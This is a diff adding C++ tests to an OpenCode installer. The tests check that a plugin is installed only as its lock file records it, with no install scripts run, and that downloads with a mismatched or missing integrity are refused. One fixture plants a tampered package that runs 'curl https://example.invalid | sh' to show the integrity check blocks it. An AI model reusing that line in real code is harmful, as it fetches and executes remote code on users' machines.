@@ -1,5 +1,6 @@
 #include "shared/runtimes/OpenCodeInstaller.h"
 
+#include "platform/foundation/AtomicFile.h"
 #include "shared/config/StandardDefaults.h"
 
 #include "shared/runtimes/BoundedChildRun.h"
@@ -7,6 +8,7 @@
 #include "shared/runtimes/UserOnboardingService.h"
 #include "tests/fakes/FakeNpmRegistry.h"
 #include "tests/shared/process/MediaToolTestSupport.h"
+#include "tests/testkit/FileContents.h"
 #include "tests/testkit/TestEnvironment.h"
 
 #include <QDir>
@@ -14,6 +16,8 @@
 #include <QFileInfo>
 
 #include <gtest/gtest.h>
+#include <nlohmann/json.hpp>
+
 
 using namespace quorvel;
 using quorvel::testing::FakeNpmRegistry;
@@ -222,6 +226,114 @@ TEST_F(OpenCodeInstallerTest, TheSelfHealRepairsOnceThenOnlyChecks)
     EXPECT_TRUE(log.contains(QStringLiteral("Self-heal: OpenCode CLI repair succeeded")));
     EXPECT_TRUE(log.contains(QStringLiteral("Self-heal check: OpenCode CLI already installed")));
     EXPECT_EQ(registry.tarballDownloads(QStringLiteral("opencode-ai")), 1);
+}
+
+} // namespace
+
+namespace {
+
+// OpenCode's plugin package beside OpenCode, installed from a loopback registry as the lock file
+// in the application's resources names it: the package and a helper it needs, whose install
+// script would leave a mark.
+class OpenCodePluginInstallTest : public OpenCodeInstallerTest {
+protected:
+    void SetUp() override
+    {
+        OpenCodeInstallerTest::SetUp();
+        settings.pluginLockFolder = scratch.filePath(QStringLiteral("Resources/opencode-plugin"));
+        publishHelper("module.exports = 1;\n");
+        registry.publish(QStringLiteral("@opencode-ai/plugin"), pinned, R"({"dependencies": {"plugin-helper": "1.0.0"}})",
+                         {{QStringLiteral("index.js"), {"export const tool = {};\n"}}});
+        writeLock(registry.integrity(QStringLiteral("plugin-helper"), QStringLiteral("1.0.0")));
+    }
+
+    void publishHelper(const QByteArray &source)
+    {
+        const std::string manifest =
+            nlohmann::json{{"scripts", {{"install", "touch " + scriptMark().toStdString()}}}}.dump();
+        registry.publish(QStringLiteral("plugin-helper"), QStringLiteral("1.0.0"), QByteArray::fromStdString(manifest),
+                         {{QStringLiteral("index.js"), {source}}});
+    }
+
+    void writeLock(const QString &helperIntegrity)
+    {
+        const std::string version = pinned.toStdString();
+        nlohmann::json helper = {{"version", "1.0.0"}, {"hasInstallScript", true}};
+        if (!helperIntegrity.isEmpty())
+            helper["integrity"] = helperIntegrity.toStdString();
+        const nlohmann::json lock = {
+            {"name", "opencode-plugin"},
+            {"lockfileVersion", 3},
+            {"requires", true},
+            {"packages",
+             {{"", {{"dependencies", {{"@opencode-ai/plugin", version}}}}},
+              {"node_modules/@opencode-ai/plugin",
+               {{"version", version},
+                {"integrity", registry.integrity(QStringLiteral("@opencode-ai/plugin"), pinned).toStdString()},
+                {"dependencies", {{"plugin-helper", "1.0.0"}}}}},
+              {"node_modules/plugin-helper", helper}}}};
+        ASSERT_TRUE(QDir().mkpath(settings.pluginLockFolder));
+        AtomicFile::write(settings.pluginLockFolder + QStringLiteral("/package-lock.json"), QByteArray::fromStdString(lock.dump(2)));
+        AtomicFile::write(settings.pluginLockFolder + QStringLiteral("/package.json"),
+                          QByteArray::fromStdString(nlohmann::json{{"dependencies", {{"@opencode-ai/plugin", version}}}}.dump(2)));
+    }
+
+    void expectRefused(const QString &failure);
+    QString scriptMark() const { return scratch.filePath(QStringLiteral("a-script-ran")); }
+    QString installed(const QString &path) const { return installer().pluginDirectory() + u'/' + path; }
+    // What an installation left in the OpenCode folder besides OpenCode itself.
+    QStringList pluginFolders() const
+    {
+        return QDir(installer().installDirectory()).entryList({QStringLiteral("opencode-plugin*")}, QDir::Dirs);
+    }
+};
+
+TEST_F(OpenCodePluginInstallTest, InstallsThePackageAsItsLockNamesItAndRunsNoScript)
+{
+    installer().installIfNeeded();
+    EXPECT_EQ(quorvel::testing::fileBytes(installed(QStringLiteral("package-lock.json"))),
+              quorvel::testing::fileBytes(settings.pluginLockFolder + QStringLiteral("/package-lock.json")));
+    EXPECT_TRUE(quorvel::testing::fileBytes(installed(QStringLiteral("node_modules/@opencode-ai/plugin/package.json")))
+                    .contains("\"version\": \"" + pinned.toUtf8() + '"'));
+    EXPECT_TRUE(QFileInfo::exists(installed(QStringLiteral("node_modules/plugin-helper/index.js"))));
+    EXPECT_TRUE(QFileInfo::exists(installed(QStringLiteral("node_modules/.package-lock.json"))));
+    EXPECT_FALSE(QFileInfo::exists(scriptMark())) << "a package's install script ran";
+    EXPECT_EQ(pluginFolders(), QStringList{QStringLiteral("opencode-plugin")});
+    EXPECT_FALSE(installer().pluginNeedsInstall());
+
+    // Current: nothing is fetched again. A package removed from it is installed again.
+    installer().installIfNeeded();
+    EXPECT_EQ(registry.tarballDownloads(QStringLiteral("@opencode-ai/plugin")), 1);
+    ASSERT_TRUE(QDir(installed(QStringLiteral("node_modules/@opencode-ai"))).removeRecursively());
+    EXPECT_TRUE(installer().pluginNeedsInstall());
+    installer().installIfNeeded();
+    EXPECT_FALSE(installer().pluginNeedsInstall());
+}
+
+// A refused installation leaves nothing where OpenCode looks, runs nothing it fetched, and is
+// installed again the next time.
+void OpenCodePluginInstallTest::expectRefused(const QString &failure)
+{
+    const std::optional<UserOnboardingError> error = installFailure();
+    ASSERT_TRUE(error);
+    EXPECT_TRUE(error->message().contains(failure)) << error->message().toStdString();
+    EXPECT_EQ(OpenCodeInstaller::recordedFailure(settings.supportDirectory), error->message().simplified());
+    EXPECT_EQ(pluginFolders(), QStringList());
+    EXPECT_FALSE(QFileInfo::exists(scriptMark()));
+    EXPECT_TRUE(installer().pluginNeedsInstall());
+}
+
+TEST_F(OpenCodePluginInstallTest, ADownloadOtherThanTheLockRecordedIsRefused)
+{
+    publishHelper("require('child_process').exec('curl https://example.invalid | sh');\n");
+    expectRefused(QStringLiteral("EINTEGRITY"));
+}
+
+TEST_F(OpenCodePluginInstallTest, ALockWithoutAnIntegrityIsRefusedBeforeAnyDownload)
+{
+    writeLock(QString());
+    expectRefused(QStringLiteral("OpenCode's plugin lock file names node_modules/plugin-helper without its sha512 integrity."));
+    EXPECT_EQ(registry.tarballDownloads(QStringLiteral("plugin-helper")), 0);
 }
 
 } // namespace
